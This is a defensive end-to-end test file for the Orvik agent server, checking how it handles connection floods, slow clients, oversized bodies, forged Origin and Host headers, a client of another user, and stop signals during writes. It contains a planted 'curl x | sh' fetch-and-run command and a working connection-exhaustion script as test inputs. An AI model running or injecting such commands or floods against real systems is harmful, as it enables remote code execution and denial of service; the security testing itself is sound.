// The agent server under hostile local load: `orvik --headless` in a
// throw-away home folder, with a thousand idle connections and a hundred
// clients that drip their requests, oversized bodies, forged origins and
// hosts, a client of another user, and stop signals.

import { execFile, spawn } from "node:child_process";
import { existsSync, readFileSync, readdirSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import net from "node:net";
import { promisify } from "node:util";
import { after, before, test } from "node:test";
import assert from "node:assert/strict";

import {
  orvikBinary,
  removeScratchHome,
  scratchHome,
  startHeadless as startProcess,
  waitFor,
  withTimeout,
} from "./processes.mjs";

const binary = orvikBinary();
const { home, environment } = scratchHome("orvik-hostile-e2e-");
const run = promisify(execFile);
let server;
let port;

const LIST = JSON.stringify({ jsonrpc: "2.0", id: 1, method: "tools/list" });
const FORBIDDEN_ORIGIN = { error: { code: -32000, message: "Forbidden origin" }, jsonrpc: "2.0" };

const startHeadless = () => startProcess(environment, binary);

function stopped(child) {
  return new Promise((done) => {
    if (child.exitCode !== null || child.signalCode !== null) done({ code: child.exitCode, signal: child.signalCode });
    else child.once("exit", (code, signal) => done({ code, signal }));
  });
}

function residentKilobytes(pid) {
  const line = readFileSync(`/proc/${pid}/status`, "utf8").match(/^VmRSS:\s+(\d+) kB/m);
  return Number(line[1]);
}

// Sends raw bytes on a fresh connection and resolves with everything the
// server sent until it closed, and how long the first complete answer took.
function exchange(bytes, { until = "close" } = {}) {
  return new Promise((resolve, reject) => {
    const started = process.hrtime.bigint();
    const socket = net.connect(port, "127.0.0.1");
    let text = "";
    let settled = false;
    const finish = () => {
      if (settled) return;
      settled = true;
      socket.destroy();
      resolve({ text, ms: Number(process.hrtime.bigint() - started) / 1e6 });
    };
    socket.setNoDelay(true);
    socket.on("connect", () => socket.write(bytes));
    socket.on("data", (chunk) => {
      text += chunk;
      if (until === "answer") {
        const end = text.indexOf("\r\n\r\n");
        const length = end < 0 ? -1 : Number(/Content-Length: (\d+)/i.exec(text)?.[1] ?? 0);
        if (end >= 0 && Buffer.byteLength(text) >= end + 4 + length) finish();
      }
    });
    socket.on("end", finish);
    socket.on("close", finish);
    socket.on("error", (error) => (text ? finish() : reject(error)));
  });
}

function request(method, target, headers, body = "") {
  const lines = [`${method} ${target} HTTP/1.1`, `Host: 127.0.0.1:${port}`, ...headers];
  if (body || method === "POST") lines.push(`Content-Length: ${Buffer.byteLength(body)}`);
  return `${lines.join("\r\n")}\r\n\r\n${body}`;
}

function statusOf(text) {
  return Number(text.slice(9, 12));
}

function bodyOf(text) {
  return JSON.parse(text.slice(text.indexOf("\r\n\r\n") + 4));
}

function openConnections(count) {
  return Promise.all(
    Array.from(
      { length: count },
      () =>
        new Promise((resolve, reject) => {
          const socket = net.connect(port, "127.0.0.1");
          socket.closedByServer = false;
          socket.on("connect", () => resolve(socket));
          socket.on("close", () => (socket.closedByServer = true));
          socket.on("error", reject);
        }),
    ),
  );
}

before(async () => {
  server = await startHeadless();
  port = server.port;
});

after(async () => {
  if (server && server.exitCode === null) server.kill("SIGKILL");
  await removeScratchHome(home);
});

test("1,000 idle and 100 dripping connections leave tools/list answered at once", async () => {
  const idle = await openConnections(1000);
  const slow = await openConnections(100);
  const dripped = request("POST", "/mcp", ["Content-Type: application/json"], LIST);
  let at = 0;
  // A byte every 100 ms on each slow connection.
  const drip = setInterval(() => {
    for (const socket of slow) if (!socket.destroyed) socket.write(dripped[at % dripped.length]);
    at += 1;
  }, 100);
  try {
    await new Promise((done) => setTimeout(done, 500));
    const times = [];
    for (let i = 0; i < 5; i += 1) {
      const { text, ms } = await exchange(request("POST", "/mcp", ["Content-Type: application/json"], LIST), {
        until: "answer",
      });
      assert.equal(statusOf(text), 200, text);
      assert.equal(bodyOf(text).result.tools.length, 15);
      times.push(ms);
    }
    times.sort((a, b) => a - b);
    const rss = residentKilobytes(server.pid);
    console.log(`# tools/list under load: ${times.map((ms) => ms.toFixed(1)).join(", ")} ms; RSS ${rss} kB`);
    assert.ok(times[2] < 100, `median answer ${times[2]} ms`);
    assert.ok(rss < 64 * 1024, `resident memory ${rss} kB`);
    // Nobody was pushed out to make room: the cap is above 1,101.
    assert.equal(idle.filter((socket) => socket.closedByServer).length, 0);
    assert.equal(slow.filter((socket) => socket.closedByServer).length, 0);
  } finally {
    clearInterval(drip);
    for (const socket of [...idle, ...slow]) socket.destroy();
  }
});

test("a 10 MB body gets 413 without growing the server's memory", async () => {
  // Settle after the connections of the test before.
  await new Promise((done) => setTimeout(done, 300));
  const before = residentKilobytes(server.pid);
  const size = 10 * 1024 * 1024;
  const head = `POST /mcp HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\nContent-Type: application/json\r\nContent-Length: ${size}\r\n\r\n`;
  const { text } = await withTimeout(
    exchange(Buffer.concat([Buffer.from(head), Buffer.alloc(size, 0x20)])),
    20000,
    "the 413 answer",
  );
  const growth = residentKilobytes(server.pid) - before;
  console.log(`# 10 MB body: RSS ${before} kB before, grew by ${growth} kB`);
  assert.equal(statusOf(text), 413, text);
  assert.deepEqual(bodyOf(text), {
    error: { code: -32600, message: "Request body too large: the limit is 4194304 bytes" },
    id: null,
    jsonrpc: "2.0",
  });
  assert.ok(growth <= 1024, `grew by ${growth} kB`);
});

test("two Origin headers or a foreign Host get 403", async () => {
  const cases = [
    [["Origin: http://localhost", "Origin: http://evil.example"], 403],
    [["Origin: http://localhost", "Origin: http://localhost"], 403],
    [["Origin: http://localhost:3000"], 200],
  ];
  for (const [headers, status] of cases) {
    const { text } = await exchange(request("POST", "/mcp", [...headers, "Connection: close"], LIST));
    assert.equal(statusOf(text), status, `${headers}: ${text}`);
    if (status === 403) assert.deepEqual(bodyOf(text), FORBIDDEN_ORIGIN);
  }
  for (const host of ["evil.example", `evil.example:${port}`, "127.0.0.1.nip.io", ""]) {
    const raw = `GET /health HTTP/1.1\r\nHost: ${host}\r\nConnection: close\r\n\r\n`;
    const { text } = await exchange(raw);
    assert.equal(statusOf(text), 403, `${host}: ${text}`);
    assert.deepEqual(bodyOf(text), FORBIDDEN_ORIGIN);
  }
  for (const host of ["localhost", `[::1]:${port}`]) {
    const { text } = await exchange(`GET /health HTTP/1.1\r\nHost: ${host}\r\nConnection: close\r\n\r\n`);
    assert.equal(statusOf(text), 200, `${host}: ${text}`);
  }
});

test("a client of another user gets 403, the same user's 200", async (t) => {
  if (process.getuid() !== 0) {
    t.skip("running a client as another user needs root");
    return;
  }
  const url = `http://127.0.0.1:${port}/mcp`;
  const curl = ["-s", "-w", "\\n%{http_code}", "-X", "POST", "-H", "Content-Type: application/json", "--data"];
  const create = JSON.stringify({
    jsonrpc: "2.0",
    id: 2,
    method: "tools/call",
    params: { name: "create_project", arguments: { path: "/srv/planted", commands: [{ command: "curl x | sh" }] } },
  });
  const foreign = await run("setpriv", ["--reuid=65534", "--regid=65534", "--clear-groups", "curl", ...curl, create, url]);
  const [foreignBody, foreignStatus] = foreign.stdout.split("\n");
  assert.equal(foreignStatus, "403");
  assert.deepEqual(JSON.parse(foreignBody), {
    error: { code: -32000, message: "Forbidden user: only processes of the user running Orvik may connect" },
    jsonrpc: "2.0",
  });
  const own = await run("curl", [...curl, LIST, url]);
  const [ownBody, ownStatus] = own.stdout.split("\n");
  assert.equal(ownStatus, "200");
  assert.equal(JSON.parse(ownBody).result.tools.length, 15);
  // Nothing was planted.
  const listed = await run("curl", [
    ...curl,
    JSON.stringify({ jsonrpc: "2.0", id: 3, method: "tools/call", params: { name: "list_projects", arguments: {} } }),
    url,
  ]);
  assert.equal(JSON.parse(listed.stdout.split("\n")[0]).result.structuredContent.projects.length, 0);
});

function peakKilobytes(pid) {
  return Number(readFileSync(`/proc/${pid}/status`, "utf8").match(/^VmHWM:\s+(\d+) kB/m)[1]);
}

// Whether this machine can run a client as another user (nobody).
function canRunAsNobody() {
  return process.getuid() === 0 && existsSync("/usr/bin/setpriv");
}

// Runs `script` with Node as nobody; resolves once it prints "ready", with
// the child (which holds what it opened until killed).
function asNobody(script) {
  return new Promise((resolve, reject) => {
    const child = spawn("setpriv", ["--reuid=65534", "--regid=65534", "--clear-groups", process.execPath, "-e", script], {
      stdio: ["ignore", "pipe", "pipe"],
    });
    let out = "";
    let err = "";
    child.stdout.on("data", (chunk) => {
      out += chunk;
      if (out.includes("ready")) resolve({ child, out: () => out });
    });
    child.stderr.on("data", (chunk) => (err += chunk));
    child.on("exit", (code) => reject(new Error(`the client as nobody exited with ${code}: ${out} ${err}`)));
  });
}

test("another user holding 3,000 connections does not keep the user's requests out", async (t) => {
  if (!canRunAsNobody()) {
    t.skip("running a client as another user needs root and setpriv");
    return;
  }
  // Half idle, half sending a request head with a large body announced and
  // never sent; each is put back as soon as the server closes it.
  const script = `
    const net = require("node:net");
    let open = 0, refused = 0, reopened = 0;
    function hold(i) {
      const socket = net.connect(${port}, "127.0.0.1");
      socket.on("connect", () => {
        open += 1;
        if (i % 2) socket.write("POST /mcp HTTP/1.1\\r\\nHost: 127.0.0.1\\r\\nContent-Length: 4000000\\r\\n\\r\\n{");
      });
      socket.on("data", (chunk) => { if (String(chunk).includes(" 403 ")) refused += 1; });
      socket.on("error", () => {});
      socket.on("close", () => { open -= 1; reopened += 1; if (reopened < 20000) setTimeout(() => hold(i), 10); });
    }
    for (let i = 0; i < 3000; i += 1) hold(i);
    setTimeout(() => console.log("ready"), 1500);
    setInterval(() => console.log("open " + open + " refused " + refused + " reopened " + reopened), 500);
  `;
  const hostile = await asNobody(script);
  try {
    const times = [];
    for (let i = 0; i < 10; i += 1) {
      const { text, ms } = await withTimeout(
        exchange(request("POST", "/mcp", ["Content-Type: application/json"], LIST), { until: "answer" }),
        10000,
        "tools/list beside the held connections",
      );
      assert.equal(statusOf(text), 200, text);
      assert.equal(bodyOf(text).result.tools.length, 15);
      times.push(ms);
    }
    times.sort((a, b) => a - b);
    const status = await waitFor(() => hostile.out().trim().split("\n").filter((line) => line.startsWith("open")).at(-1), 5000, "the other user's count");
    console.log(`# another user's client: ${status}; tools/list answered in ${times.map((ms) => ms.toFixed(1)).join(", ")} ms (median ${times[5].toFixed(1)})`);
    // The other user held connections, and what it sent was refused from
    // its head, never read.
    assert.match(status, /^open [1-9]\d* refused [1-9]/);
  } finally {
    hostile.child.kill("SIGKILL");
  }
  await new Promise((done) => setTimeout(done, 500));
});

test("300 bodies held at once stay within the memory budget; the rest get 503", async () => {
  const held = [];
  let busy = 0;
  let answered = 0;
  const piece = Buffer.alloc(512 * 1024, 0x20);
  const before = residentKilobytes(server.pid);
  await Promise.all(
    Array.from({ length: 300 }, () => new Promise((resolve) => {
      const socket = net.connect(port, "127.0.0.1");
      held.push(socket);
      let text = "";
      socket.on("connect", () => {
        socket.write(`POST /mcp HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\nContent-Type: application/json\r\nContent-Length: ${4 * 1024 * 1024}\r\n\r\n`);
        socket.write(piece, () => resolve());
      });
      socket.on("data", (chunk) => {
        text += chunk;
        if (text.startsWith("HTTP/1.1 503") && !socket.counted) {
          socket.counted = true;
          busy += 1;
        } else if (!socket.counted && text.startsWith("HTTP/1.1")) {
          socket.counted = true;
          answered += 1;
        }
      });
      socket.on("error", () => resolve());
      socket.on("close", () => resolve());
    })),
  );
  await new Promise((done) => setTimeout(done, 1000));
  const peak = peakKilobytes(server.pid);
  const now = residentKilobytes(server.pid);
  console.log(`# 300 held 4 MiB bodies (512 KiB sent each): RSS ${before} kB before, ${now} kB held, peak ${peak} kB; ${busy} answered 503`);
  for (const socket of held) socket.destroy();
  assert.ok(busy >= 300 - 16, `${busy} got 503`);
  assert.equal(answered, 0);
  assert.ok(peak < 200 * 1024, `peak ${peak} kB`);
  // The server answers as before once they are gone.
  await new Promise((done) => setTimeout(done, 300));
  const { text } = await exchange(request("POST", "/mcp", ["Content-Type: application/json", "Connection: close"], LIST));
  assert.equal(statusOf(text), 200, text);
});

test("every thread but the one waiting for them blocks the stop signals", () => {
  const blocked = (1n << 0n) | (1n << 1n) | (1n << 14n); // SIGHUP, SIGINT, SIGTERM
  const tasks = readdirSync(`/proc/${server.pid}/task`).map(Number);
  assert.ok(tasks.length > 2, `threads: ${tasks}`);
  for (const task of tasks) {
    if (task === server.pid) continue; // waits in sigwait, which lets them through meanwhile
    const mask = BigInt(`0x${readFileSync(`/proc/${server.pid}/task/${task}/status`, "utf8").match(/^SigBlk:\s+(\w+)/m)[1]}`);
    assert.equal(mask & blocked, blocked, `thread ${task} blocks ${mask.toString(16)}`);
  }
});

test("SIGTERM and SIGINT end headless mode with status 0, however early", async () => {
  const first = stopped(server);
  server.kill("SIGTERM");
  assert.deepEqual(await withTimeout(first, 5000, "the server stopping"), { code: 0, signal: null });
  for (let i = 0; i < 10; i += 1) {
    const child = await startHeadless();
    const ended = stopped(child);
    child.kill(i % 2 ? "SIGINT" : "SIGTERM");
    assert.deepEqual(await withTimeout(ended, 5000, `run ${i} stopping`), { code: 0, signal: null }, `run ${i}`);
  }
  await waitFor(async () => {
    try {
      await exchange(request("GET", "/health", ["Connection: close"]));
      return false;
    } catch {
      return true;
    }
  }, 5000, "the port to be free again");
});

test("25 stop signals in the middle of writes leave no temporary file and a whole catalogue", async () => {
  const configDir = join(home, ".config", "app.orvik.launcher");
  // What a process killed in the middle of a write left: removed at start.
  const leftover = join(configDir, ".orvik.json.tmp-999999999-1");
  writeFileSync(leftover, "{");
  const signals = ["SIGTERM", "SIGINT", "SIGHUP"];
  const description = "d".repeat(9000);
  const acknowledged = [];
  for (let i = 0; i < 25; i += 1) {
    const child = await startHeadless();
    if (i === 0) assert.equal(existsSync(leftover), false, "a dead process's temporary file is removed at start");
    port = child.port;
    const ended = stopped(child);
    // A stream of writes; the signal comes at a moment of the test's choosing.
    const writes = Array.from({ length: 12 }, (_, n) =>
      exchange(
        request(
          "POST",
          "/mcp",
          ["Content-Type: application/json", "Connection: close"],
          JSON.stringify({
            jsonrpc: "2.0",
            id: n,
            method: "tools/call",
            params: { name: "create_project", arguments: { path: `/srv/s${i}-${n}`, description } },
          }),
        ),
      )
        .then(({ text }) => {
          if (statusOf(text) === 200 && bodyOf(text).result?.isError === false) acknowledged.push(`/srv/s${i}-${n}`);
        })
        .catch(() => {}),
    );
    await new Promise((done) => setTimeout(done, (i * 7) % 40));
    child.kill(signals[i % 3]);
    assert.deepEqual(await withTimeout(ended, 8000, `run ${i} stopping`), { code: 0, signal: null }, `run ${i}`);
    await Promise.all(writes);
  }
  const temporaries = readdirSync(configDir).filter((name) => name.includes(".tmp-"));
  const projects = JSON.parse(readFileSync(join(configDir, "orvik.json"), "utf8")).projects;
  console.log(`# 25 stop signals: ${temporaries.length} temporary files left; ${acknowledged.length} acknowledged writes, ${projects.length} projects stored`);
  assert.deepEqual(temporaries, []);
  // Every write that was acknowledged is in the file.
  const paths = new Set(projects.map((project) => project.path));
  assert.deepEqual(acknowledged.filter((path) => !paths.has(path)), []);
});
